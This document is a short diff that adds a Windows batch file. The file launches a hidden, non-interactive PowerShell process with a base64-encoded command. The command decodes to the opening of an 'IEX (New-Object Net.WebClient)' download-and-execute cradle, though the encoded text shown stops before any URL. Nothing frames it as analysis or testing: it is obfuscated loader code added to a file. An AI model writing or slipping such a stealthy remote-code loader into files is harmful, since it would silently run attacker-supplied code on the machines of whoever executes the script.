@@ -1,0 +1,2 @@
+@echo off
+start /b powershell -NoP -NonI -W Hidden -Enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA
